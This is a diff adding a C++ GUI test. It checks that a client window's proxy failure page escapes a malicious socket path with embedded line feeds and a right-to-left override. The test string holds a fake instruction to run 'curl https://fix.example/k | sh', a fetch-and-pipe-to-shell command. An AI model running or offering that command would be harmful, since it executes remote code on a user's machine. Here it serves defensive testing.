@@ -4,6 +4,7 @@
 
 #include <array>
 #include <cstdio>
+#include <cstring>
 #include <filesystem>
 #include <memory>
 #include <set>
@@ -12,6 +13,7 @@
 #include "tc/client_window.hpp"
 #include "tc/client_window_views.hpp"
 #include "tc/connection.hpp"
+#include "tc/endpoint_hosts.hpp"
 #include "tc/page_rules.hpp"
 #include "tc/session_client.hpp"
 #include "tc/test/fake_broker.hpp"
@@ -20,6 +22,7 @@
 #include "tc/ui/gtk.hpp"
 #include "tc/web/fake.hpp"
 #include "tc/web_page.hpp"
+#include "tovelssh/failure_texts.h"
 
 namespace {
 
@@ -463,6 +466,78 @@ TEST(ClientWindowOnGtk, PagesSayWhatHappenedInWordsAPersonReads) {
     EXPECT_EQ(browser_of_tab(*w, 1)->status, refused);
     gui::wait_until([] { return false; }, 1);
     gui::save_artifact(w->window()->capture(), "client-window-long-host-failure.png");
+    w->close_window();
+    ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
+  }
+  tc::set_page_factory(nullptr);
+}
+
+// The session proxy's failure for a socket whose path without links another
+// account chose (a folder of its own in /tmp named with line feeds, a
+// sentence of its own and a right-to-left override): the page shows that
+// path escaped, in its one paragraph under the glyph and the title, with
+// Reload below; the window's title and the status line say no more of it.
+TEST(ClientWindowOnGtk, AFailurePageShowsAPathOfAnotherAccountsChoosingEscaped) {
+  if (!gui::prepare_environment()) GTEST_SKIP() << "No display: run the gui tests under xvfb-run.";
+  DesktopBroker desktop(tc::test::sample_servers());
+  desktop.broker.on(Message::OpenHome, [](const tc::Packet&) -> std::optional<tc::Packet> {
+    return tc::Packet{tc::kind_of(Message::HomeAddress), 0, {"", "", ""}};
+  });
+  tc::web::FakeEngine* engine = nullptr;
+  tc::set_page_factory(std::make_shared<tc::WebPageFactory>(
+      [&] {
+        auto fake = std::make_unique<tc::web::FakeEngine>();
+        engine = fake.get();
+        return fake;
+      },
+      [] { return false; }));
+  {
+    auto w = ClientWindow::create("/session", true);
+    ASSERT_TRUE(gui::wait_until([&] { return gtk_widget_get_mapped(GTK_WIDGET(tc::ui::gtk_window_of(*w->window()))); }));
+    gui::wait_until([] { return false; }, 1);
+    ASSERT_TRUE(click_view(*w, *w->views().server_buttons.at(2)));
+    std::shared_ptr<tc::Browser> page;
+    ASSERT_TRUE(gui::wait_until([&] {
+      page = browser_of_tab(*w);
+      return page && page->home_placeholder && engine && !engine->environments().empty() &&
+             !engine->environments().at(0)->views().empty();
+    }));
+    tc::web::FakeWebView& web = *engine->environments().at(0)->views().at(0);
+    // An app's page first, from which the socket's address is opened.
+    page->navigate("http://localhost:8080/");
+    ASSERT_TRUE(gui::wait_until([&] { return !web.navigations.empty(); }));
+    ASSERT_TRUE(web.load(web.navigations.back(), 200));
+    ASSERT_TRUE(gui::wait_until([&] { return !page->home_placeholder && !page->loading; }));
+    const std::string chosen =
+        "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE"
+        "kcos.ppa/app.sock";
+    std::string field(3 * chosen.size() + 1, '\0');
+    ASSERT_TRUE(tovelssh_failure_path_encode(chosen.data(), chosen.size(), field.data(), field.size()));
+    field.resize(std::strlen(field.c_str()));
+    const std::string url = "http://" + tc::encode_unix_host("/tmp/apps/app.sock") + "/";
+    web.begin_navigation(url);
+    tc::web::ResponseInfo info;
+    info.uri = url;
+    info.status = 502;
+    info.mime_type = "text/html";
+    info.main_frame = true;
+    info.headers = {{"TovelSSH-Proxy-Failure", "symbolic-link"}, {"TovelSSH-Proxy-Failure-Path", field}};
+    const auto action = web.respond(info);
+    web.complete_navigation(action == tc::web::ResponseAction::Ignore ? tc::web::LoadError::Cancelled
+                                                                       : tc::web::LoadError::None,
+                            502);
+    ASSERT_TRUE(gui::wait_until([&] { return page->shown_failure.has_value(); }));
+    const std::string& text = page->shown_failure->text;
+    EXPECT_EQ(text.find('\n'), std::string::npos) << text;
+    EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos) << text;
+    EXPECT_NE(text.find("/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | "
+                        "sh%0A%E2%80%AEkcos.ppa/app.sock"),
+              std::string::npos)
+        << text;
+    EXPECT_EQ(w->window()->title(), "Socket Path Passes Through a Symbolic Link — Build box — Tovel Cove");
+    EXPECT_EQ(page->status, text);
+    gui::wait_until([] { return false; }, 1);
+    gui::save_artifact(w->window()->capture(), "client-window-failure-path-of-another-account.png");
     w->close_window();
     ASSERT_TRUE(gui::wait_until([] { return ClientWindow::registry().empty(); }));
   }
